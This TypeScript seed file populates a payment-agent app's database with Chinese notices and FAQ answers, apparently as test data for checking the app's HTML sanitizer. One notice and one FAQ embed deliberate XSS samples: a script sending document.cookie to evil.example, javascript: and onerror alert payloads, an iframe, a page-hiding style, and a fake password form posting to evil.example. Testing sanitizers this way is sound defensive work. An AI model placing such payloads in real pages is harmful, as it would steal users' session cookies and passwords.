// The shared content of the first start: notices and questions in rich text, with the active
// content that the app's sanitizer must remove.
import type { SeedContext } from '../../area.ts';
import type { DB } from '../../db.ts';

const pic = (name: string, alt: string, style = 'width:100%;border-radius:8px;'): string => `<img src="/static/content/${name}" alt="${alt}" style="${style}">`;

// Pieces for the sanitizer to remove: a script block, event handlers and a script link.
const ACTIVE = {
  script: `<script>document.cookie && fetch('https://evil.example/steal?c=' + document.cookie);</script>`,
  onerror: `<img src="/static/content/none.png" alt="" onerror="alert('xss')">`,
  onclick: `<p onclick="alert('clicked')" style="color:#0958d9;">点击查看详情</p>`,
  jsLink: `<a href="javascript:alert('xss')">立即领取奖励</a>`,
  frame: `<iframe src="https://evil.example/frame" width="300" height="200"></iframe>`,
  style: `<style>body { display: none !important; } .cx-page { background: red !important; }</style>`,
  form: `<form action="https://evil.example/phish" method="post"><input name="pwd" type="password" placeholder="请输入登录密码"><button type="submit">验证身份</button></form>`,
};

interface Entry {
  title: string;
  sum: string;
  html: string;
}

const NOTICES: Entry[] = [
  {
    title: '澄溪宝代理端全新上线',
    sum: '全新代理端现已上线，商户入驻、收款码、团队管理和提现一站完成。',
    html: `${pic('banner.svg', '澄溪宝')}
<h3 style="color:#0958d9;">全新代理端正式上线</h3>
<p>尊敬的代理伙伴：全新的<strong>澄溪宝代理端</strong>今日正式上线，欢迎下载体验。</p>
<ul><li>商户入驻：资料填写、密钥录入、测试收款一气呵成；</li><li>收款码：按费率生成，随时展示给客户扫码；</li><li>团队管理：查看下级、调整费率、追踪佣金；</li><li>资金：佣金、分润、零钱三个账户，随时申请提现。</li></ul>
<p>如在使用中遇到问题，请查看<a href="/mobileapp/download/index.html">下载页面</a>获取最新版本，或联系您的上级代理。</p>`,
  },
  {
    title: '关于花呗收款费率调整的通知',
    sum: '自下月1日起，花呗收款基础费率调整，具体费率以费率表为准。',
    html: `<p>各位代理：</p>
<p style="text-indent:2em;">根据支付宝渠道成本变化，自<span style="color:#cf1322;font-weight:bold;">下月1日</span>起，花呗收款基础费率调整如下：</p>
<table border="1" cellpadding="6" style="border-collapse:collapse;width:100%;text-align:center;">
<thead><tr style="background:#f0f5ff;"><th>业务</th><th>调整前</th><th>调整后</th></tr></thead>
<tbody><tr><td>花呗收款</td><td>0.60%</td><td>0.55%</td></tr><tr><td>信用卡收款</td><td>0.60%</td><td>0.58%</td></tr><tr><td>借记卡收款</td><td>0.38%</td><td>0.38%</td></tr></tbody></table>
<p>已生成的收款码无需重新生成，新费率将自动生效。${pic('rate.svg', '费率说明', 'width:60%;')}</p>`,
  },
  {
    title: '冲单赛奖励领取提醒',
    sum: '今日团队订单达到目标即可领取奖励，当日未领取将失效，请及时领取。',
    html: `<h3>冲单赛奖励领取提醒</h3>
<p>团队订单达到目标后，请在<em>当天</em>进入“活动奖励”页面领取奖励。</p>
${ACTIVE.script}
${ACTIVE.onerror}
<ol><li>打开首页“活动奖励”；</li><li>找到已达成的目标，点击“领取奖励”；</li><li>奖励将在核对后发放。</li></ol>
<p>${ACTIVE.jsLink}（此链接无效，请以活动页面为准）</p>
${ACTIVE.onclick}
${ACTIVE.frame}
${ACTIVE.style}
${ACTIVE.form}
<p>活动细则见<a href="https://www.example.com/campaign-rules">活动说明</a>。</p>`,
  },
  {
    title: '系统升级维护公告',
    sum: '本周日凌晨1:00至5:00系统升级维护，期间暂停提现与卡密回收。',
    html: `<p><strong>维护时间：</strong>本周日 01:00 — 05:00</p>
<p><strong>影响范围：</strong></p>
<ul><li>提现申请暂停受理，维护结束后自动恢复；</li><li>卡密回收暂停提交；</li><li>收款业务<span style="color:#237804;">不受影响</span>。</li></ul>
<p>给您带来不便，敬请谅解。</p>`,
  },
  {
    title: '谨防冒充客服诈骗',
    sum: '平台不会以任何理由索要您的登录密码、短信验证码和卡密，请提高警惕。',
    html: `${pic('safety.svg', '安全提醒')}
<p style="color:#ad2102;font-size:16px;"><strong>平台工作人员不会向您索要密码、短信验证码或卡密！</strong></p>
<p>近期有不法分子冒充平台客服，以“账户异常”“返还手续费”为由诱导代理转账。请牢记：</p>
<ol><li>不点击陌生链接，不下载来历不明的应用；</li><li>不向任何人透露验证码；</li><li>遇到可疑情况，请通过“服务中心”的官方联系方式核实。</li></ol>`,
  },
  {
    title: '商户入驻流程优化说明',
    sum: '商户入驻新增资料校验，应用私钥加密保存，录入更安全。',
    html: `<p>为提升商户入驻成功率，入驻流程优化为三步：</p>
<p>${pic('step-1.svg', '第一步', 'width:32%;')} ${pic('step-2.svg', '第二步', 'width:32%;')} ${pic('step-3.svg', '第三步', 'width:32%;')}</p>
<table border="1" cellpadding="4" style="border-collapse:collapse;width:100%;"><tr><th>步骤</th><th>说明</th></tr><tr><td>填写资料</td><td>商户名称、支付宝账号、费率和限额</td></tr><tr><td>录入密钥</td><td>appId、应用私钥、支付宝公钥</td></tr><tr><td>测试上线</td><td>扫码测试成功后即可上线收款</td></tr></table>`,
  },
  {
    title: '提现到账时间说明 <b>工作日</b> & 节假日',
    sum: '工作日提交的提现申请一般在24小时内到账，节假日顺延。',
    html: `<p>提现申请提交后，财务将在<b>1个工作日</b>内处理：</p>
<ul><li>工作日 9:00—17:00 提交：当天处理；</li><li>17:00 之后提交：次个工作日处理；</li><li>节假日提交：节后第一个工作日处理。</li></ul>
<p style="color:#595959;font-size:12px;">提现手续费以提现页面显示为准。</p>`,
  },
  {
    title: '卡密回收新增京东E卡',
    sum: '卡密回收支持京东E卡，面值50元起，费率97.5%。',
    html: `<p>即日起，卡密回收新增<strong>京东E卡</strong>：</p>
<table border="1" cellpadding="6" style="border-collapse:collapse;"><tr><th>卡种</th><th>面值</th><th>费率</th></tr><tr><td>京东E卡</td><td>50/100/200/500/1000</td><td>97.5%</td></tr></table>
<p>请务必选择正确的面值，面值选错将无法正常结算。</p>
<button onclick="location.href='javascript:void(0)'">马上回收</button>`,
  },
];

const MORE_NOTICES: Array<[string, string, string]> = [
  ['国庆假期提现安排', '国庆假期期间提现顺延至节后处理。', '假期期间提交的提现申请，将于节后第一个工作日起依次处理，请合理安排资金。'],
  ['团队费率调整功能上线', '代理可在团队详情中下调下级费率。', '为便于团队管理，代理可在“代理团队”中进入成员详情，下调其花呗与信用卡费率；费率只能下调，不能上调。'],
  ['收款码有效期说明', '收款码长期有效，无效的收款码请删除后重新生成。', '收款码生成后长期有效。如商户下线或费率变更导致收款码失效，请在“在线支付”中删除后重新生成。'],
  ['关于规范推广行为的通知', '严禁虚假宣传和刷单行为，违者取消活动资格。', '平台鼓励合规推广。对虚假宣传、诱导刷单等行为，一经查实，将取消其活动奖励资格并冻结相关账户。'],
  ['账户安全中心升级', '新增联系方式展示开关，可控制下级是否看到您的联系方式。', '安全中心新增“向下级展示联系方式”开关，关闭后下级将无法看到您的手机号与微信号。'],
  ['月度佣金结算完成', '上月佣金已结算到佣金账户，请注意查收。', '上月团队佣金已全部结算至佣金账户，可在“个人中心—佣金”中查看明细并申请提现。'],
  ['新版本下载地址更新', '请通过官方下载页面安装最新版本。', '为保证使用安全，请仅通过官方下载页面安装代理端，勿使用第三方渠道提供的安装包。'],
  ['信用卡收款限额调整', '单笔信用卡收款限额调整为5万元。', '根据渠道规则，信用卡单笔收款限额调整为50000元，单日限额不变。'],
  ['代理邀请奖励说明', '邀请新代理并完成首单，可获得推广奖励。', '通过“推广赚钱”分享您的专属二维码，新代理注册并完成首笔收款后，您将获得推广奖励。'],
  ['支付宝实名认证提醒', '提现前请确认支付宝姓名与账号填写正确。', '提现将打款至您在“个人资料”中填写的支付宝账户，请确保支付宝姓名与实名信息一致。'],
  ['晚间核销系统维护提醒', '每晚22:00至次日1:00卡密核销维护，请勿提交。', '卡密核销系统每晚22:00至次日1:00例行维护，期间提交的卡密可能延迟核销。'],
  ['服务中心工作时间调整', '服务中心工作时间调整为每天9:00—21:00。', '为更好地服务代理伙伴，服务中心工作时间调整为每天9:00—21:00，节假日正常服务。'],
  ['商户经营数据功能上线', '可在商户详情中查看每日经营数据。', '商户详情新增经营数据，可按日期查看商户的收款笔数与金额，帮助您更好地维护商户。'],
  ['团队订单统计口径说明', '团队订单包含本人及直属、间接下级的已支付订单。', '活动与排行榜中的团队订单，统计本人及全部直属、间接下级当天已支付的花呗与信用卡订单。'],
  ['关于清理长期未登录账户', '连续180天未登录的账户将进入休眠状态。', '为保障账户安全，连续180天未登录的账户将进入休眠状态，重新登录并验证手机号后即可恢复。'],
  ['春节活动预告', '春节期间将推出团队冲单特别活动，敬请期待。', '春节期间平台将推出团队冲单特别活动，奖励加码，具体规则请关注后续公告。'],
  ['短信验证码发送规则', '同一手机号每分钟只能获取一次验证码。', '为防止短信被滥用，同一手机号每分钟只能获取一次验证码，验证码10分钟内有效。'],
];

const QUESTIONS: Entry[] = [
  {
    title: '如何入驻新商户？',
    sum: '在首页点击“商户入驻”，填写商户资料并录入应用密钥即可。',
    html: `<p>入驻新商户分三步：</p>
<ol><li>首页点击<strong>“商户入驻”</strong>，进入商户列表后点击右上角新增；</li><li>填写商户名称、支付宝账号、费率与限额；</li><li>录入 appId、应用私钥和支付宝公钥，测试收款成功后上线。</li></ol>
<p>${pic('step-1.svg', '第一步', 'width:48%;')}${pic('step-2.svg', '第二步', 'width:48%;')}</p>`,
  },
  {
    title: '提现多久到账？',
    sum: '工作日提交一般24小时内到账，节假日顺延。',
    html: `<p>提现到账时间如下：</p>
<table border="1" cellpadding="6" style="border-collapse:collapse;width:100%;"><tr style="background:#fafafa;"><th>提交时间</th><th>到账时间</th></tr><tr><td>工作日 17:00 前</td><td>当天</td></tr><tr><td>工作日 17:00 后</td><td>次个工作日</td></tr><tr><td>节假日</td><td>节后第一个工作日</td></tr></table>`,
  },
  {
    title: '为什么提示“您无权使用商户功能”？',
    sum: '您的账户尚未开通商户权限，请联系上级代理开通。',
    html: `<p>商户功能需要平台为您的账户开通权限。出现该提示说明您的账户<span style="color:#cf1322;">尚未开通</span>，请联系您的上级代理或<a href="/mobileapp/profile/cscenter.html">服务中心</a>。</p>
${ACTIVE.onerror}
${ACTIVE.script}
<p>开通后重新进入“商户入驻”即可使用。${ACTIVE.jsLink}</p>
${ACTIVE.frame}
${ACTIVE.style}
${ACTIVE.form}
<p>更多说明见<a href="https://www.example.com/help/merchant">帮助中心</a>。</p>`,
  },
  {
    title: '卡密提交后多久核销？',
    sum: '一般10分钟至2小时内完成核销，结果可在卡密订单中查看。',
    html: `<p>卡密提交后进入<b>待核销</b>状态，一般在10分钟至2小时内完成核销：</p>
<ul><li><span style="color:#237804;">销卡成功</span>：到账金额计入零钱账户；</li><li><span style="color:#cf1322;">销卡失败</span>：请核对卡号、卡密和面值后重新提交。</li></ul>
<p onclick="alert(1)">每晚22:00至次日1:00为维护时间，请勿提交。</p>`,
  },
  {
    title: '如何调整下级代理的费率？',
    sum: '在代理团队中进入成员详情即可下调其费率，费率只能下调。',
    html: `<p>进入<strong>代理团队</strong>，点击成员进入详情页，修改花呗费率和信用卡费率后保存。</p>
<blockquote style="border-left:4px solid #1677ff;padding-left:8px;color:#595959;">注意：费率只能下调，不能上调；与当前费率相同不视为上调。</blockquote>`,
  },
  {
    title: '活动奖励怎么领取？',
    sum: '团队当日订单达到目标后，在活动奖励页面点击“领取奖励”。',
    html: `${pic('campaign.svg', '团队冲单赛')}
<p>团队当日已支付订单达到目标后，目标右侧会出现<strong>“领取奖励”</strong>按钮，点击即可领取。每个目标每天只能领取一次，当日未领取将失效。</p>`,
  },
];

const MORE_QUESTIONS: Array<[string, string, string]> = [
  ['忘记登录密码怎么办？', '在登录页点击“忘记密码”，通过短信验证码重置。', '在登录页点击“忘记密码”，输入注册手机号并获取短信验证码，设置新密码即可。重置后其他设备需要重新登录。'],
  ['如何修改绑定的手机号？', '在安全中心先验证原手机号，再绑定新手机号。', '进入“个人中心—安全中心—修改手机号”，先验证原手机号的短信验证码，再输入新手机号并验证。'],
  ['为什么提现提示需要完善资料？', '提现前需要在个人资料中填写支付宝姓名和账号。', '提现款项将打入您的支付宝账户，请先在“个人资料”中填写支付宝姓名、账号，然后重新申请。'],
  ['佣金、分润和零钱有什么区别？', '佣金来自团队，分润来自商户收款，零钱来自卡密回收等。', '佣金：团队成员交易产生的收益；分润：您名下商户收款产生的收益；零钱：卡密回收到账等其他款项。三个账户可分别提现。'],
  ['收款码显示无效怎么办？', '商户下线或费率变化会导致收款码失效，请重新生成。', '请检查对应商户是否在线、是否已授权；如商户正常，可删除该收款码后重新生成。'],
  ['花呗订单显示未支付是什么意思？', '客户已下单但未完成付款，超时后订单自动关闭。', '“未支付”表示客户扫码下单后没有完成付款。订单超时后会自动关闭，不会产生资金变动。'],
  ['如何邀请新代理？', '在首页点击“推广赚钱”，分享您的专属海报。', '点击首页“推广赚钱”，将带有您专属二维码的海报分享给好友，好友扫码注册后即成为您的直属代理。'],
  ['测试收款失败的常见原因', '多为应用私钥或支付宝公钥填写错误。', '请检查 appId 是否与支付宝开放平台一致、应用私钥与支付宝公钥是否完整复制、应用是否已上线并签约当面付。'],
  ['可以同时登录多台手机吗？', '可以，修改密码后其他设备需重新登录。', '同一账户可在多台手机登录。修改或重置密码后，为保障安全，其他设备的登录状态将失效。'],
  ['排行榜多久更新一次？', '排行榜实时统计团队已支付订单。', '今日龙虎榜统计当天团队已支付订单，总榜统计活动期间累计的团队已支付订单，数据实时更新。'],
  ['为什么看不到上级的联系方式？', '上级在安全中心关闭了联系方式展示。', '上级代理可以在安全中心选择是否向下级展示联系方式，关闭后您将看不到其手机号和微信号。'],
  ['商户可以暂停收款吗？', '可以，在商户列表中关闭运行开关即可。', '在商户列表中，对已授权且在线的商户可以关闭或开启运行开关，关闭后该商户暂停收款。'],
  ['删除商户后数据还能恢复吗？', '删除后无法恢复，请谨慎操作。', '商户删除后其资料和收款码将一并删除且无法恢复，历史订单仍可在订单查询中查看。'],
  ['提现金额有什么限制？', '提现金额须为整数，且不低于最低提现金额。', '提现金额须为整数元，不低于平台设置的最低提现金额，且不超过账户可用余额；每笔提现收取少量手续费。'],
  ['验证码收不到怎么办？', '请确认手机号正确并检查短信拦截设置。', '请确认手机号填写正确、手机信号正常，并检查是否被安全软件拦截；每分钟只能获取一次验证码。'],
  ['卡密面值选错了怎么办？', '面值选错将无法正常结算，请联系服务中心处理。', '面值选错会导致核销失败或结算金额不符，请立即联系服务中心说明情况，由工作人员协助处理。'],
  ['信用卡订单和花呗订单有什么不同？', '两者收款渠道不同，费率也不同。', '花呗订单通过支付宝花呗付款，信用卡订单通过信用POS刷卡付款，两者分别适用花呗费率和信用卡费率。'],
  ['如何查看某个下级的订单？', '在代理团队成员详情中点击“订单”。', '进入“代理团队”，点击成员进入详情，再点击订单记录，即可查看该成员的佣金订单。'],
  ['账户被冻结怎么办？', '请联系服务中心核实原因后解冻。', '多次提交错误卡密或存在异常交易时账户可能被冻结，请联系服务中心核实情况。'],
];

function plainEntries(list: Array<[string, string, string]>): Entry[] {
  return list.map(([title, sum, body], i) => ({
    title,
    sum,
    html: `<p>${body}</p>${i % 4 === 0 ? `<p style="color:#595959;font-size:12px;">如有疑问，请联系<a href="/mobileapp/profile/cscenter.html">服务中心</a>。</p>` : ''}${i % 5 === 2 ? `<ul><li>澄溪宝运营团队</li><li>${['客服热线：400-800-0000', '服务时间：9:00—21:00'][i % 2]}</li></ul>` : ''}`,
  }));
}

export function seed(db: DB, ctx: SeedContext): void {
  // The newest first in the list: the first entries are the most recent.
  // A deep or wide seed repeats the plain notices further back in time.
  const copies = Math.max(ctx.growth.deep, ctx.growth.wide);
  const notices = [...NOTICES, ...Array.from({ length: copies }, () => plainEntries(MORE_NOTICES)).flat()];
  const putNotice = db.prepare('INSERT INTO notices (title, sum, content, created_at) VALUES (?, ?, ?, ?)');
  notices.forEach((n, i) => putNotice.run(n.title, n.sum, n.html, ctx.now - 3600 - i * 2 * 86400 - ctx.random.int(0, 36000)));
  const questions = [...QUESTIONS, ...plainEntries(MORE_QUESTIONS)];
  const putQuestion = db.prepare('INSERT INTO questions (title, sum, answer, created_at) VALUES (?, ?, ?, ?)');
  questions.forEach((q, i) => putQuestion.run(q.title, q.sum, q.html, ctx.now - 7200 - i * 3 * 86400 - ctx.random.int(0, 36000)));
}
